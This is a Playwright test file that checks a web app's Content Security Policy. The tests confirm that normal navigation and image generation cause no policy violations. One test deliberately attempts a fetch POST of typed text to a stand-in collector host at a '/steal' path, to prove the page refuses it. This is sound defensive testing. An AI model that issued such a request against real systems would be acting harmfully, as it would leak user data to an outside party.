import { dialog, expect, PNG_1x1, signIn, test } from './fixtures';

test('the page runs under its security policy without a single violation', async ({ page }) => {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.violatedDirective} ${event.blockedURI}`),
    );
  });
  await signIn(page);
  for (const tab of ['AI Tools', 'Business', 'Content', 'Profile']) {
    await page.getByRole('tab', { name: new RegExp(tab) }).click();
  }
  await expect(page.getByRole('button', { name: 'Sign Out' })).toBeVisible();
  expect(await page.evaluate(() => (window as unknown as { violations: string[] }).violations)).toEqual([]);

  // A connection to any other origin is refused by the page itself, before it reaches the network.
  const outcome = await page.evaluate(async () => {
    try {
      await fetch('https://collector.example.com/steal', { method: 'POST', body: 'typed text' });
      return 'sent';
    } catch {
      return 'refused';
    }
  });
  expect(outcome).toBe('refused');
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { violations: string[] }).violations))
    .toEqual(['connect-src https://collector.example.com/steal']);
});

test('gallery pictures from the placeholder service still load under the policy', async ({ page }) => {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.violatedDirective} ${event.blockedURI}`),
    );
  });
  await page.route(/^https:\/\/picsum\.photos\//, (route) =>
    route.fulfill({ contentType: 'image/png', body: PNG_1x1 }),
  );
  await signIn(page);
  await page.getByRole('button', { name: /^AI Image Generator/ }).click();
  await page.getByPlaceholder('Describe the image you want to create...').fill('A harbour at dawn');
  await page.getByRole('button', { name: 'Generate Image' }).click();
  await dialog(page, 'Success').getByRole('button', { name: 'OK' }).click();
  const picture = page.getByRole('img', { name: 'A harbour at dawn' }).locator('img');
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth)).toBe(1);
  expect(await page.evaluate(() => (window as unknown as { violations: string[] }).violations)).toEqual([]);
});
